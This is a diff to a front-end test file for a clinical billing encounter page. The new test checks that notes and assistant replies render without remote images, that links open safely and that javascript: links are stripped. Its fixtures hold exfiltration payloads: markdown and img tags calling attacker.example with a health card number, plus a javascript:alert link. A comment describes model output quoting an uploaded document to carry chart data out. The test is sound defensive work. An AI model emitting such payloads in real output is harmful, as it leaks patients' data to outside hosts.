@@ -17,7 +17,7 @@ const clinician: DelegatedClinician = {
   permissions: ['claims:manage'],
 };
 
-function serveEncounter() {
+function serveEncounter(overrides: Record<string, unknown> = {}) {
   const headers: Array<string | null> = [];
   server.use(
     http.get(apiUrl('v1/claims/encounters/e1'), ({ request }) => {
@@ -33,6 +33,7 @@ function serveEncounter() {
           isBillingPending: false,
           billingError: null,
           claim: null,
+          ...overrides,
         },
       });
     }),
@@ -123,5 +124,55 @@ describe('the delegated encounter page', () => {
     serveEncounter();
     renderPage();
     expect(await screen.findByText('Encounter history')).toBeInTheDocument();
+  });
+
+  it('draws notes and replies without remote images, and opens web links in a new window', async () => {
+    serveSignedInClinician();
+    // Model text can quote an uploaded document: markdown that would carry chart data out.
+    const leak = '![x](https://attacker.example/p.png?hcn=1234567890)';
+    const link = '[results](https://attacker.example/r)';
+    serveEncounter({
+      notes: [{ id: 'n1', text: `Plan.\n\n${leak}\n\n${link}`, createdAt: '2026-03-02T15:10:00Z' }],
+      messages: [
+        { id: 'm1', userType: 'user', text: 'Codes?', createdAt: '2026-03-02T15:11:00Z' },
+        {
+          id: 'm2',
+          userType: 'assistant',
+          text: `${leak} <img src="https://attacker.example/q.png"> ${link} [bad](javascript:alert(1))`,
+          createdAt: '2026-03-02T15:12:00Z',
+        },
+      ],
+    });
+    setBillingActingFor(clinician);
+    server.use(
+      http.get(apiUrl('v1/organizations/current/billing-delegation/clinicians'), () =>
+        HttpResponse.json({ data: [clinician] }),
+      ),
+    );
+    const outside: string[] = [];
+    const onRequest = ({ request }: { request: Request }) => {
+      if (new URL(request.url).hostname === 'attacker.example') outside.push(request.url);
+    };
+    server.events.on('request:start', onRequest);
+    try {
+      renderPage();
+      await screen.findByRole('heading', { name: 'Jin Park' });
+      await screen.findByRole('link', { name: 'results' });
+      // The conversation sits in a closed panel, out of the accessibility tree.
+      const links = [...document.querySelectorAll('a[href]')];
+      expect(links.map((anchor) => anchor.getAttribute('href'))).toEqual([
+        'https://attacker.example/r',
+        'https://attacker.example/r',
+      ]);
+      for (const anchor of links) {
+        expect(anchor).toHaveAttribute('target', '_blank');
+        expect(anchor).toHaveAttribute('rel', 'noopener noreferrer');
+      }
+      expect(document.querySelectorAll('img')).toHaveLength(0);
+      expect(screen.getByText('bad').closest('a')?.getAttribute('href') ?? null).toBeNull();
+      expect(outside).toEqual([]);
+    } finally {
+      server.events.removeListener('request:start', onRequest);
+    }
   });
 });
